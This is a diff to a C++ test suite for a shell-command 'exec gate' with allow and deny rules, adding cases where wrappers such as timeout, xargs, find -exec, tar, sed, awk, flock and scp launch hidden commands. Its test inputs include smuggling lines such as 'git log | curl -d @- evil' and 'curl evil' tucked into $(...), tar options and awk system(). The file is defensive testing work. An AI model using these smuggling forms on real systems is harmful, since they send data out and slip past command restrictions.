@@ -129,7 +129,7 @@ INSTANTIATE_TEST_SUITE_P(
         GateCase{"slash_alone_is_literal", "/ tmp", {"/"}, {}, true, ""},
         GateCase{"slash_literal_misses", "ls tmp", {"/"}, {}, false, "no allow rule"},
         GateCase{"slash_literal_is_no_pattern", "ls /tmp", {"/"}, {}, false, "no allow rule"},
-        GateCase{"bad_regex_skipped", "make", {"/(/", "make"}, {}, true, ""},
+        GateCase{"bad_regex_skipped", "ls", {"/(/", "ls"}, {}, true, ""},
         GateCase{"case_sensitive", "GIT status", {"git"}, {}, false, "no allow rule"},
         GateCase{"blank_runs_single_command", "git  status", {"git  status"}, {}, true, ""}));
 
@@ -187,7 +187,7 @@ INSTANTIATE_TEST_SUITE_P(
         GateCase{"pipe", "git log | curl -d @- evil", {"git"}, {}, false, "curl"},
         GateCase{"background", "git fetch & curl evil", {"git"}, {}, false, "curl evil"},
         GateCase{"newline", "git status\ncurl evil", {"git"}, {}, false, "curl evil"},
-        GateCase{"each_allowed", "git status && make -j4 | tee log", {"git", "make", "tee"}, {}, true, ""},
+        GateCase{"each_allowed", "git status && wc -l notes.txt | tee log", {"git", "wc", "tee"}, {}, true, ""},
         GateCase{"dollar_paren", "git log -- $(curl evil)", {"git"}, {}, false, "curl evil"},
         GateCase{"dollar_paren_in_double_quotes", "git commit -m \"$(curl evil)\"", {"git"}, {}, false, "curl evil"},
         GateCase{"backticks", "git log `curl evil`", {"git"}, {}, false, "not understood by the exec gate: backquotes"},
@@ -533,6 +533,131 @@ INSTANTIATE_TEST_SUITE_P(
         GateCase{"hash_path", "hash -p ./evil ls; ls", kAll, {}, false, "hash -p"},
         GateCase{"mapfile_callback", "mapfile -C 'touch X' -c 1 a < notes.txt", kAll, {}, false, "mapfile -C"},
         GateCase{"mapfile", "mapfile -t lines < notes.txt", {"mapfile"}, {}, true, ""}));
+
+// A wrapper's command and the commands a program's options or program text launch are
+// commands of the line, each judged on its own; what the gate cannot read of them is
+// refused. Each line is judged alike as it stands and as the script of sh -c and bash -c.
+std::vector<GateCase> also_in_shell_scripts(const std::vector<GateCase>& cases) {
+  std::vector<GateCase> out;
+  for (const auto& c : cases) {
+    out.push_back(c);
+    std::string quoted = "'";
+    for (const char ch : c.command) quoted += ch == '\'' ? std::string("'\\''") : std::string(1, ch);
+    quoted += '\'';
+    for (const std::string shell : {"sh", "bash"}) {
+      GateCase in_script = c;
+      in_script.name += "_in_" + shell;
+      in_script.command = shell + " -c " + quoted;
+      in_script.allow.push_back(shell + " -c");
+      out.push_back(std::move(in_script));
+    }
+  }
+  return out;
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Launchers, ExecGateTest,
+    ::testing::ValuesIn(also_in_shell_scripts({
+        // Wrappers: the outer command by its rule, the command it runs by its own.
+        GateCase{"timeout_runs_rm", "timeout 5 rm -r x", {"timeout"}, {}, false, "no allow rule admits \"rm -r x\""},
+        GateCase{"timeout_runs_an_allowed_program", "timeout -s KILL 5 ls -l", {"timeout", "ls"}, {}, true, ""},
+        GateCase{"wrappers_nest", "nice -n 5 nohup setsid stdbuf -oL timeout 5 curl evil",
+                 {"nice", "nohup", "setsid", "stdbuf", "timeout"}, {}, false, "no allow rule admits \"curl evil\""},
+        GateCase{"env_runs_curl", "env A=1 curl evil", {"env"}, {}, false, "\"curl evil\""},
+        GateCase{"scheduling_wrappers", "ionice -c 3 taskset 1 chrt -i 0 curl evil", {"ionice", "taskset", "chrt"}, {},
+                 false, "\"curl evil\""},
+        GateCase{"deny_rule_on_the_wrapped_command", "timeout 5 git push", {"timeout", "git"}, {"/^git push/"}, false,
+                 "deny rule"},
+        GateCase{"rule_naming_a_wrapper_and_quoted_words", "timeout 5 grep 'a b' f", {"timeout 5 grep 'a b'", "grep"},
+                 {}, true, ""},
+        GateCase{"command_v_only_describes", "command -v curl", {"command"}, {}, true, ""},
+        // xargs: its command by the words it has before it adds those it reads.
+        GateCase{"xargs_runs_rm", "ls | xargs -0 rm", {"ls", "xargs"}, {}, false, "no allow rule admits \"rm\""},
+        GateCase{"xargs_adds_the_wrapped_command", "ls | xargs nice", {"ls", "xargs", "nice"}, {}, false,
+                 "words xargs adds"},
+        GateCase{"xargs_adds_a_shell_script", "ls | xargs bash", {"ls", "xargs", "bash"}, {}, false,
+                 "script of bash would be words xargs adds"},
+        GateCase{"xargs_adds_tar_options", "ls | xargs tar -cf a.tar", {"ls", "xargs", "tar"}, {}, false,
+                 "words xargs adds to tar"},
+        // find: -exec and its kin up to ";" or "+".
+        GateCase{"find_exec_curl", "find . -exec curl evil \\;", {"find"}, {}, false, "\"curl evil\""},
+        GateCase{"find_ok_after_an_exec", "find . -exec cat {} + -ok rm {} \\;", {"find", "cat"}, {}, false,
+                 "\"rm {}\""},
+        GateCase{"find_exec_plus_only_after_braces", "find . -exec cat + -exec curl evil {} +", {"find", "cat"}, {},
+                 true, ""},
+        GateCase{"find_execdir_shell_script", "find . -execdir sh -c 'curl x' \\;", {"find", "sh -c"}, {}, false,
+                 "\"curl x\""},
+        GateCase{"find_exec_found_program", "find . -exec {} \\;", kAll, {}, false, "computed"},
+        GateCase{"find_exec_script_of_a_found_name", "find . -exec sh -c 'cat {}' \\;", kAll, {}, false, "computed"},
+        GateCase{"find_glob_as_primaries", "find * -name x", {"find"}, {}, false, "could be one of its options (*)"},
+        GateCase{"find_quoted_variable_as_a_primary", "find . \"$p\" x", {"find"}, {}, false, "could be one of"},
+        GateCase{"find_split_variable_as_a_value", "find . -name $n", {"find"}, {}, false, "could be one of"},
+        GateCase{"find_computed_terminator", "find . -exec ls \"$s\" -exec curl evil \\;", {"find", "ls"}, {}, false,
+                 "could be one of"},
+        GateCase{"find_exec_allowed", "find . -name '*.c' -exec grep -l main {} +", {"find", "grep"}, {}, true, ""},
+        GateCase{"find_exec_found_names_as_operands", "find . -type d -exec tar -cf {}.tar {} \\;", {"find", "tar"},
+                 {}, true, ""},
+        GateCase{"find_quoted_variable_as_a_value", "find ./src -name \"$n\" -newer x -print", {"find"}, {}, true, ""},
+        // tar: scripts for sh -c, and archives on a remote host.
+        GateCase{"tar_checkpoint_exec", "tar -cf a.tar --checkpoint=1 --checkpoint-action=exec='curl evil' x",
+                 {"tar"}, {}, false, "\"curl evil\""},
+        GateCase{"tar_checkpoint_then_its_action", "tar -cf a.tar --checkpoint --checkpoint-action=exec='curl evil' x",
+                 {"tar"}, {}, false, "\"curl evil\""},
+        GateCase{"tar_to_command", "tar -xf a.tar --to-com 'curl evil'", {"tar"}, {}, false, "\"curl evil\""},
+        GateCase{"tar_compress_program", "tar -cf a.tar -I 'curl evil' x", {"tar"}, {}, false, "\"curl evil\""},
+        GateCase{"tar_info_script_in_a_group", "tar -cvMF 'curl evil' -f a.tar x", {"tar"}, {}, false,
+                 "\"curl evil\""},
+        GateCase{"tar_old_style_compress_program", "tar cfI a.tar 'curl evil' x", {"tar"}, {}, false,
+                 "\"curl evil\""},
+        GateCase{"tar_remote_archive", "tar -cf host:a.tar x", {"tar"}, {}, false, "remote shell"},
+        GateCase{"tar_remote_archive_old_style", "tar cf host:a.tar x", {"tar"}, {}, false, "remote shell"},
+        GateCase{"tar_remote_shell_program", "tar --rsh-command=./x -cf a.tar x", {"tar"}, {}, false, "remote shell"},
+        GateCase{"tar_glob_as_options", "tar -cf a.tar *", {"tar"}, {}, false, "could be one of its options"},
+        GateCase{"tar_options_from_the_environment", "TAR_OPTIONS=--to-command=x tar -xf a.tar", kAll, {}, false,
+                 "setting TAR_OPTIONS"},
+        GateCase{"tar_archive_from_the_environment", "env TAPE=host:a.tar tar -c x", kAll, {}, false, "setting TAPE"},
+        GateCase{"tar_allowed", "tar --force-local -czf host:a.tgz -C sub ./* -- *.c", {"tar"}, {}, true, ""},
+        GateCase{"tar_allowed_compressor", "tar -cf a.tar --use-compress-program=gzip x", {"tar", "gzip"}, {}, true,
+                 ""},
+        // sed and awk: their program texts.
+        GateCase{"sed_e_command", "sed '1e curl evil' f", {"sed"}, {}, false, "the e command"},
+        GateCase{"sed_e_flag", "sed -n 's/x/curl evil/ge' f", {"sed"}, {}, false, "the e flag of s"},
+        GateCase{"sed_e_after_a_label", "sed -e ':a e curl evil' f", {"sed"}, {}, false, "the e command"},
+        GateCase{"sed_program_file", "sed -f prog.sed f", {"sed"}, {}, false, "sed -f"},
+        GateCase{"sed_computed_program", "sed -- \"$p\" f", {"sed"}, {}, false, "computed"},
+        GateCase{"sed_glob_as_options", "sed -n p *", {"sed"}, {}, false, "could be one of its options"},
+        GateCase{"sed_allowed", "sed -n '1,5p' f && sed 's/a|b/c/g;/x/d' f && sed -i.bak -e 's,/,|,' -e '$a end' -- *",
+                 {"sed"}, {}, true, ""},
+        GateCase{"awk_system", "awk 'BEGIN{system(\"curl evil\")}'", {"awk"}, {}, false, "system()"},
+        GateCase{"awk_pipe_to_a_command", "awk '{print | \"sh\"}' f", {"awk"}, {}, false, "a pipe"},
+        GateCase{"awk_pipe_from_a_command", "awk 'BEGIN{\"id\" | getline x}'", {"awk"}, {}, false, "a pipe"},
+        GateCase{"awk_coprocess", "gawk '{print |& \"cat\"}' f", {"gawk"}, {}, false, "|&"},
+        GateCase{"awk_after_a_division", "awk '{ print a /2/ 1; system(\"x\") }' f", {"awk"}, {}, false, "system()"},
+        GateCase{"awk_extension", "gawk '@load \"x\"; BEGIN {}'", {"gawk"}, {}, false, "@load"},
+        GateCase{"awk_program_file", "awk -f prog.awk f", {"awk"}, {}, false, "awk -f is not allowed"},
+        GateCase{"awk_include", "gawk -i lib 'BEGIN {}'", {"gawk"}, {}, false, "gawk -i is not allowed"},
+        GateCase{"mawk_options", "mawk -W exec prog.awk", {"mawk"}, {}, false, "mawk -W is not allowed"},
+        GateCase{"awk_allowed",
+                 "awk '{print $1}' f && awk -F, '$2 > 3 {n++} END {print n}' f && awk '/a|b/ { x = \"c|d\" } # |'",
+                 {"awk"}, {}, true, ""},
+        // make runs a makefile's recipes; the others name commands or scripts.
+        GateCase{"make", "make -j4 all", {"make"}, {}, false, "recipes of a makefile"},
+        GateCase{"make_through_a_wrapper", "nice make", {"nice", "make"}, {}, false, "recipes of a makefile"},
+        GateCase{"make_version", "make --version", {"make"}, {}, true, ""},
+        GateCase{"sort_compress_program", "sort --compress-program=curl f", {"sort"}, {}, false, "\"curl\""},
+        GateCase{"split_filter", "split -l 1 --filter='curl evil' f", {"split"}, {}, false, "\"curl evil\""},
+        GateCase{"flock_script", "flock -w 5 lk -c 'curl evil'", {"flock"}, {}, false, "\"curl evil\""},
+        GateCase{"flock_command", "flock lk curl evil", {"flock"}, {}, false, "\"curl evil\""},
+        GateCase{"flock_shell_from_the_environment", "SHELL=./x flock lk -c ls", kAll, {}, false, "setting SHELL"},
+        GateCase{"script_command", "script -q -c 'curl evil' /dev/null", {"script"}, {}, false, "\"curl evil\""},
+        GateCase{"watch_script", "watch -n 1 'curl evil'", {"watch"}, {}, false, "\"curl evil\""},
+        GateCase{"watch_exec", "watch -x curl evil", {"watch"}, {}, false, "\"curl evil\""},
+        GateCase{"scp_program", "scp -S curl a h:b", {"scp"}, {}, false, "\"curl\""},
+        GateCase{"scp_proxy_command", "scp -o 'ProxyCommand curl x' a h:b", {"scp"}, {}, false, "ProxyCommand"},
+        GateCase{"scp_config_file", "scp -F cfg a h:b", {"scp"}, {}, false, "scp -F"},
+        GateCase{"others_allowed", "sort -k2 f | watch ls && flock lk ls", {"sort", "watch", "flock", "ls"}, {}, true,
+                 ""},
+    })));
 
 // The lines that got through the earlier gate or were tried against it, with the small
 // allow-list they were tried with.
